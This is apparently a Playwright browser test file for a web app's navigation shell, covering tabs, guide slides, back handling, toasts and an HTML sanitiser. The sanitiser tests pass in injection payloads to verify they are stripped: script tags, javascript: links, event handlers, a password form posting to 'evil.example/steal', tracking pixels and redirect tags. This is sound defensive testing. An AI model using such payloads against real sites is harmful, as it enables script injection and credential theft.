/*
 * Checks in a browser what depends on real layout, timing, history and HTML parsing. Most tests
 * begin with signedIn, which stores a tourist account, opens a route and waits for the
 * __morvaneTest hook on window; they then move by hash, tap or call the hook. Results are read
 * from computed styles, the address, and marks left on elements or on window. Timed tests compare
 * wall-clock time with bounds that leave some slack, and the sanitiser tests parse the cleaned
 * string into a detached element before counting what is left.
 */
import { describe, expect, test } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { useStack, type AppPage } from './harness'

// The navigation shell in a real browser: the tab bar, the guide slides, the back operations, the
// toast and the loading overlay, and the markup sanitiser as Chromium parses it.

const stack = useStack()

/**
 * Written the way getComputedStyle reports colours, because it is compared as a string; the hex
 * form 0099e5 (99 is 153, e5 is 229) would match nothing.
 */
const ACCENT = 'rgb(0, 153, 229)'

async function account(): Promise<Record<string, string>> {
  const reg = await stack.tourist()
  return { userId: reg.id, accessToken: reg.token }
}

/**
 * Waits for the hook but not for a screen: a test that touches a screen has to wait for it itself.
 */
async function signedIn(hash = '#/discover'): Promise<AppPage> {
  const app = await stack.newPage({ storage: await account() })
  await app.open(hash)
  await app.page.waitForFunction(() => !!(window as any).__morvaneTest)
  return app
}

/**
 * Setting the hash adds a history entry without a reload, and the back tests rely on those
 * entries. The wait proves the address only; callers still wait for the data-screen they need.
 */
async function go(page: Page, path: string): Promise<void> {
  await page.evaluate((p) => (location.hash = '#' + p), path)
  await page.waitForFunction((p) => location.hash === '#' + p, path)
}

const footer = (page: Page) => page.locator('[data-footer]')
/**
 * The JSON round trip yields a plain copy that can leave the page. The null fallback is needed
 * because stringify turns undefined into undefined, which parse would reject.
 */
const currentTab = (page: Page) => page.evaluate(() => JSON.parse(JSON.stringify((window as any).__morvaneTest.root.currentTab ?? null)))

/**
 * Returns the data-tab names whose computed colour is the accent, in document order. The colour is
 * passed in because the callback runs in the page.
 */
async function highlighted(page: Page): Promise<string[]> {
  return page.$$eval('[data-footer] [data-tab]', (tabs, accent) => tabs.filter((t) => getComputedStyle(t).color === accent).map((t) => (t as HTMLElement).dataset.tab!), ACCENT)
}

// A toast seen just now is still there shortly before its time is up, and gone soon after it (the
// fade-out takes 300 ms): a shorter or a much longer toast fails.
async function showsFor(page: Page, toast: Locator, ms: number): Promise<void> {
  // The clock starts when the toast is already visible, so slightly less than ms remains. For 1500
  // it must still show at 1350 and be gone before 2100; for 2500 the bounds are 2350 and 3100.
  const seen = Date.now()
  await page.waitForTimeout(ms - 150)
  expect(await toast.isVisible(), 'still shown before ' + ms + ' ms').toBe(true)
  await expect.poll(() => toast.isVisible(), { timeout: 1000, interval: 50 }).toBe(false)
  expect(Date.now() - seen).toBeLessThan(ms + 600)
}

describe('tab bar', () => {
  test('shows only on the four list screens, with the entry of the list highlighted', async () => {
    const app = await signedIn()
    const { page } = app
    // Each row gives the path, the screen's name, whether the bar shows and which entries are lit.
    // The interlocution list has no entry of its own and lights skill.
    const cases: Array<[string, string, boolean, string[]]> = [
      ['/discover', 'discover', true, ['discover']],
      ['/product', 'product', true, ['product']],
      ['/skill', 'skill', true, ['skill']],
      ['/interlocution', 'interlocution', true, ['skill']],
      ['/cirTopicList', 'cirTopicList', false, []],
      ['/addTitle', 'addTitle', false, []],
      ['/userList/' + (await app.storage()).userId, 'userList', false, []],
    ]
    for (const [path, screen, shown, lit] of cases) {
      await go(page, path)
      // Waiting on a locator that matches several elements throws; last() lets the wait pass if
      // two screens carry the name for a moment.
      await page.locator(`[data-screen="${screen}"]`).last().waitFor()
      if (shown) await expect.poll(() => footer(page).isVisible()).toBe(true)
      else await expect.poll(() => footer(page).isVisible()).toBe(false)
      // Colours are read only on rows where the bar is visible, after the wait for its visibility.
      if (shown) expect(await highlighted(page), path).toEqual(lit)
    }
  })

  test('the entries replace the channel context and change screens without a transition', async () => {
    const { page } = await signedIn()
    await page.locator('[data-screen="discover"]').waitFor()
    // Plants an extra state key first. Tapping the tab of the screen already shown must then
    // replace the whole object: a merge would keep state and fail the comparison.
    await page.evaluate(() => ((window as any).__morvaneTest.root.currentTab = { name: 'discover', state: 'answer' }))
    await page.locator('[data-tab="discover"]').click()
    expect(await currentTab(page)).toEqual({ name: 'discover' })
    expect(page.url()).toMatch(/#\/discover$/)

    // Tab, screen and context names usually agree, but the circle tab opens cirTopicList and sets
    // the context cirTopic. It comes last because the bar disappears there and no further tab
    // could be tapped.
    const steps: Array<[string, string, unknown]> = [
      ['product', 'product', { name: 'product' }],
      ['skill', 'skill', { name: 'skill' }],
      ['discover', 'discover', { name: 'discover' }],
      ['circle', 'cirTopicList', { name: 'cirTopic' }],
    ]
    for (const [tab, screen, context] of steps) {
      await page.locator(`[data-tab="${tab}"]`).click()
      await page.locator(`[data-screen="${screen}"]`).waitFor()
      expect(await currentTab(page)).toEqual(context)
      // These classes sit on an element only while a forward transition runs, so the count is
      // taken as soon as the new screen is there.
      expect(await page.locator('.screen-forward-enter-active, .screen-forward-leave-active').count()).toBe(0)
      if (screen === 'cirTopicList') await expect.poll(() => footer(page).isVisible()).toBe(false)
    }
  })

  test('a cached list keeps its screen between visits; an uncached step is built anew', async () => {
    const { page } = await signedIn('#/skill')
    await page.locator('[data-screen="skill"]').waitFor()
    // The mark is set on the element by hand and is not part of what the app renders, so it is
    // still there later only if this very element was kept.
    await page.evaluate(() => document.querySelector('[data-screen="skill"]')!.setAttribute('data-mark', '1'))
    await go(page, '/addTitle')
    await page.locator('[data-screen="addTitle"]').waitFor()
    await page.evaluate(() => document.querySelector('[data-screen="addTitle"]')!.setAttribute('data-mark', '1'))
    await go(page, '/skill')
    await page.locator('[data-screen="skill"][data-mark="1"]').waitFor()
    await go(page, '/addTitle')
    // Waits for an addTitle screen without the mark: the earlier element would still carry it, so
    // a match means a new one was built.
    await page.locator('[data-screen="addTitle"]:not([data-mark])').waitFor()
  })
})

describe('guide slides', () => {
  test('a left drag on the second-to-last slide reaches the feed 450 ms later', async () => {
    const app = await stack.newPage()
    // The installed app on an Android phone: the shell's plugins fall back to their web parts.
    await app.context.addInitScript(() => ((window as any).CapacitorCustomPlatform = { name: 'android' }))
    // Opened after the init script is registered, since such a script runs only in documents
    // loaded from then on.
    await app.open()
    const { page } = app
    await page.locator('[data-screen="main"] img').first().waitFor()
    expect(await page.$$eval('[data-screen="main"] img', (imgs) => imgs.map((i) => i.getAttribute('src')))).toEqual(['guideImg/0.jpg', 'guideImg/1.jpg', 'guideImg/2.jpg'])
    // A picture that failed to load has a naturalWidth of 0, which the check of the addresses
    // alone would not reveal.
    expect(await page.$$eval('[data-screen="main"] img', (imgs) => imgs.every((i) => (i as HTMLImageElement).naturalWidth > 0))).toBe(true)
    expect(await footer(page).isVisible()).toBe(false)

    // Sends touch input through the Chromium protocol, so the page receives a touch sequence
    // rather than mouse events.
    const cdp = await app.context.newCDPSession(page)
    // The finger goes down at x = 360 and makes ten moves of 30 px, from 330 to 60, which is 300
    // px to the left. The end event carries an empty list because no finger remains.
    const drag = async () => {
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: 360, y: 400 }] })
      for (let x = 330; x >= 60; x -= 30) await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x, y: 400 }] })
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
    }
    // From the first slide to the second: no move to the feed.
    await drag()
    // Twice the 450 ms delay, so a move to the feed wrongly triggered by the first drag would have
    // happened by now.
    await page.waitForTimeout(900)
    expect(page.url()).toMatch(/#\/main$/)
    // The clock starts before the drag and so includes it. The lower bound of 400 leaves 50 ms of
    // slack under the delay and still fails a move made at once.
    const started = Date.now()
    await drag()
    await page.waitForURL(/#\/discover$/, { timeout: 5000 })
    expect(Date.now() - started).toBeGreaterThanOrEqual(400)
    await page.locator('[data-screen="discover"]').waitFor()
  })

  test('in a browser the guide gives way to the feed after 1000 ms', async () => {
    const app = await stack.newPage({ storage: await account() })
    // Taken before the page loads, so loading time counts as well. The bound therefore rules out a
    // guide that leaves early, not one that stays too long.
    const started = Date.now()
    await app.open('#/main')
    await app.page.waitForURL(/#\/discover$/, { timeout: 5000 })
    expect(Date.now() - started).toBeGreaterThanOrEqual(900)
  })
})

describe('back operations', () => {
  test('historyGoBack from a writing step returns past all writing steps in one move', async () => {
    const { page } = await signedIn()
    await page.locator('[data-screen="discover"]').waitFor()
    await go(page, '/addTitle')
    await page.locator('[data-screen="addTitle"]').waitFor()
    await go(page, '/addArticle/article/0')
    // The editor waits for the account and its code: the history holds it only once it is shown.
    await page.locator('[data-screen="addArticle"]').waitFor()
    // The history now holds the feed and two writing steps. The listener is added before the call
    // in the same evaluate, so no popstate can slip by uncounted.
    await page.evaluate(() => {
      const w = window as any
      w.__pops = 0
      window.addEventListener('popstate', () => w.__pops++)
      w.__morvaneTest.root.historyGoBack()
    })
    await page.waitForURL(/#\/discover$/)
    await page.locator('[data-screen="discover"]').waitFor()
    // One jump over several entries fires a single popstate, while stepping back entry by entry
    // would fire one for each: two here.
    expect(await page.evaluate(() => (window as any).__pops)).toBe(1)
  })

  test('the hardware back button: the exit hint at the bottom for 2500 ms; elsewhere one step back', async () => {
    const { page } = await signedIn()
    await page.locator('[data-screen="discover"]').waitFor()
    await page.evaluate(() => (window as any).__morvaneTest.dispatchBackButton())
    const hint = page.locator('.van-toast', { hasText: '再按一次退出程序' })
    await hint.waitFor()
    // The position is read from the class Vant puts on the toast; ordinary toasts in the next
    // group carry the top variant.
    expect(await hint.evaluate((el) => el.className)).toContain('van-toast--bottom')
    await showsFor(page, hint, 2500)

    await go(page, '/interlocution')
    // The press counts on the screen it is made on: wait until the Q&A list has replaced the feed.
    await page.locator('[data-screen="interlocution"]').waitFor()
    await page.evaluate(() => (window as any).__morvaneTest.dispatchBackButton())
    // The feed is the entry just below the Q&A list, because go added the list on top of it.
    await page.waitForURL(/#\/discover$/)
  })
})

describe('toast and loading overlay', () => {
  test('a toast shows at the top for 1500 ms', async () => {
    const { page } = await signedIn()
    await page.evaluate(() => (window as any).__morvaneTest.toast('评论成功'))
    const t = page.locator('.van-toast', { hasText: '评论成功' })
    await t.waitFor()
    expect(await t.evaluate((el) => el.className)).toContain('van-toast--top')
    await showsFor(page, t, 1500)
  })

  test('the overlay shows "请稍等..." while a masked request is out, and a toast meanwhile does not end it', async () => {
    const { page } = await signedIn()
    await page.locator('[data-screen="discover"]').waitFor()
    // The reply is held back in the browser for 1500 ms.
    await page.route('**/v3/upload**', async (route) => {
      await new Promise((r) => setTimeout(r, 1500))
      await route.continue()
    })
    await page.evaluate(() => {
      const w = window as any
      // The promise is parked on window instead of returned, since evaluate would otherwise wait
      // for the upload and the overlay could not be watched. A failure becomes a string with its
      // status, so the later match shows it instead of a bare rejection.
      w.__upload = w.__morvaneTest.commonService.imgUpload({ img: 'iVBORw0KGgo=', ext: 'png' }).then(
        (r: any) => r.data.data.url,
        (r: any) => 'failed ' + r.status,
      )
    })
    // The overlay and ordinary toasts share one class, so the text is what tells them apart.
    const overlay = page.locator('.van-toast', { hasText: '请稍等...' })
    await overlay.waitFor()
    await page.evaluate(() => (window as any).__morvaneTest.toast('提示'))
    await page.waitForTimeout(600)
    // About 600 ms after the toast the reply is still held back, so the overlay has to be visible;
    // if the toast had taken its place, it would be gone.
    expect(await overlay.isVisible()).toBe(true)
    // Evaluate waits for the parked promise, so this line also holds the test until the upload has
    // ended. Only then may the overlay be expected to close.
    expect(await page.evaluate(() => (window as any).__upload)).toMatch(/^upload\//)
    await expect.poll(() => overlay.isVisible(), { timeout: 2000 }).toBe(false)
  })
})

describe('markup sanitiser', () => {
  // The test string comes back unchanged only once the sanitiser is in place. Tests that called it
  // earlier would judge the stand-by output instead.
  async function ready(): Promise<Page> {
    const { page } = await signedIn()
    // The sanitiser is no part of the first load: it arrives on idle after the first screen.
    await page.waitForFunction(() => (window as any).__morvaneTest.sanitizeHtml('<b>x</b>') === '<b>x</b>', undefined, { timeout: 15_000 })
    return page
  }

  test('keeps a sandboxed https player and web links, and drops what can run code', async () => {
    const page = await ready()
    const out = await page.evaluate(() => {
      const clean = (window as any).__morvaneTest.sanitizeHtml as (h: string) => string
      // Never attached to the document, so the cleaned markup can be queried without affecting the
      // app's own screen.
      const box = document.createElement('div')
      box.innerHTML = clean(
        '<p onclick="x()">文字<script>alert(1)</script><a href="javascript:alert(1)">链接</a><img src="x.png" onerror="y()"></p>' +
          '<a href="https://site.example/a" target="_self">网页</a><a href="mailto:a@b.example">信</a>' +
          '<iframe src="https://player.example.com/v/1" width="300" height="200" frameborder="0" allowfullscreen onload="z()"></iframe>' +
          '<iframe src="http://player.example.com/v/2"></iframe><iframe srcdoc="<b>x</b>"></iframe>',
      )
      const frames = [...box.querySelectorAll('iframe')]
      // Elements cannot be returned from the page, so everything is reduced to numbers, strings
      // and arrays first.
      return {
        scripts: box.querySelectorAll('script').length,
        handlers: box.querySelectorAll('[onclick],[onerror],[onload]').length,
        links: [...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
        frames: frames.map((f) => [f.getAttribute('src'), f.getAttribute('sandbox'), f.getAttribute('width'), f.hasAttribute('allowfullscreen')]),
        text: box.querySelector('p')?.textContent,
      }
    })
    // Of three frames the http one and the one with only srcdoc are gone. The script and mail
    // links lose their href but stay as anchors, so the paragraph keeps the link's text, while the
    // script's text disappears with its element.
    expect(out).toEqual({
      scripts: 0,
      handlers: 0,
      // Only a web address stays, and it opens in a window of its own.
      links: [
        [null, null, null],
        ['https://site.example/a', '_blank', 'noopener noreferrer'],
        [null, null, null],
      ],
      frames: [['https://player.example.com/v/1', 'allow-scripts allow-same-origin allow-presentation', '300', true]],
      text: '文字链接',
    })
  })

  test('drops forms and fields, styles, media and plugins, outside pictures and frames of the app’s own hosts, without tripping the policy', async () => {
    const page = await ready()
    // Each pair holds markup and a selector that must match nothing once it is cleaned. Where an
    // element itself may stay, the selector names the attribute or the outside address instead, as
    // with the pictures: x.png may remain, its srcset may not.
    const cases: Array<[string, string]> = [
      ['<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
      ['<textarea>x</textarea><select><option>1</option></select><fieldset><legend>l</legend></fieldset><datalist><option>d</option></datalist>', 'textarea, select, option, fieldset, legend, datalist'],
      ['<input autofocus onfocus="x()"><div autofocus tabindex="0">聚焦</div>', 'input, [autofocus], [onfocus]'],
      ['<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css"><p style="position:fixed;inset:0;background:url(https://evil.example/p.gif)">账号异常</p>', 'style, link, [style]'],
      ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">', 'meta, base'],
      ['<object data="https://evil.example/x"></object><embed src="https://evil.example/y">', 'object, embed'],
      ['<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio><picture><source srcset="https://evil.example/s.png"></picture>', 'video, audio, source, picture'],
      ['<img src="https://evil.example/pixel.gif"><img src="x.png" srcset="https://evil.example/2x.png 2x"><table background="https://evil.example/b.png"><tr><td>t</td></tr></table>', 'img[src^="https://evil"], [srcset], [background]'],
      ['<svg><image href="https://evil.example/q.png"></image></svg><math><mi>x</mi></math>', 'svg, math, image'],
      ['<map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map><dialog open>假通知</dialog>', 'map, area, dialog'],
    ]
    for (const [markup, gone] of cases) {
      // Markup and selector travel as one argument, as evaluate takes a single value; as const
      // keeps the pair a tuple for destructuring.
      const left = await page.evaluate(
        ([html, selector]) => {
          const clean = (window as any).__morvaneTest.sanitizeHtml as (h: string) => string
          const box = document.createElement('div')
          box.innerHTML = clean(html)
          return box.querySelectorAll(selector).length
        },
        [markup, gone] as const,
      )
      // The markup is passed as the message, so a failure names the case in the loop that caused
      // it.
      expect(left, markup).toBe(0)
    }
    // the text stays; the style element's text goes with it
    const text = await page.evaluate(() => (window as any).__morvaneTest.sanitizeHtml('<style>p{}</style><p style="color:red" onclick="x()">账号异常</p>'))
    expect(text).toBe('<p>账号异常</p>')
    // a picture of the image host stays
    const local = await page.evaluate((src) => (window as any).__morvaneTest.sanitizeHtml(`<img src="${src}">`), stack.url + '/img/avatar/a.png')
    // Looks for the path only, so attributes added to the picture or a rewritten host would not
    // fail the test.
    expect(local).toContain('/img/avatar/a.png')
  })
})
